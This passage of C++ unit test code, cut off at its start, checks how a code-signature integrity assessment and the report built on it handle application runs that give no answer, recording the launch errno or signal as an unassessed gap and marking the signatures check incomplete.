                                                     double, std::stop_token stop) {
            return real(executable, arguments, 0.3, stop);
        };
        const std::string name = fs::path(c.app).stem().string();
        const ApplicationIntegrityAssessment assessed = CodeSignatureAssessment::assess(application(c.app, name), runner, "it");
        EXPECT_FALSE(assessed.item) << "no verdict from a run that gave no answer";
        EXPECT_FALSE(assessed.finding);
        ASSERT_EQ(assessed.notAssessed.has_value(), c.gap.has_value());
        if (c.gap) {
            // The gap carries the number behind it: the launch errno, the killing signal, or the
            // errno that hid the receipt. It is 0 when there is none.
            EXPECT_EQ(*assessed.notAssessed, (UnassessedApplication{c.app, name, *c.gap, c.error}));
        }

        IntegrityChecks::Dependencies dependencies;
        dependencies.runner = runner;
        dependencies.language = "it";
        // The same runner feeds the full report. The signatures check is good only when the run
        // answered, and a gap makes it incomplete and lists the one application as unassessed.
        const auto report = IntegrityChecks::report(
            {true, "1"}, IntegrityChecks::signatures(dependencies, {application(c.app, name)}), {}, 1, 0);
        ASSERT_EQ(report.checks.size(), 4U);
        EXPECT_EQ(report.checks[2].id, "signatures");
        EXPECT_EQ(report.checks[2].level == ProtectionLevel::good, !c.gap) << report.checks[2].detail;
        EXPECT_EQ(report.checks[2].incomplete, c.gap.has_value());
        EXPECT_EQ(report.unassessedApplications.size(), c.gap ? 1U : 0U);
    }
}

}  // namespace
}  // namespace corvane
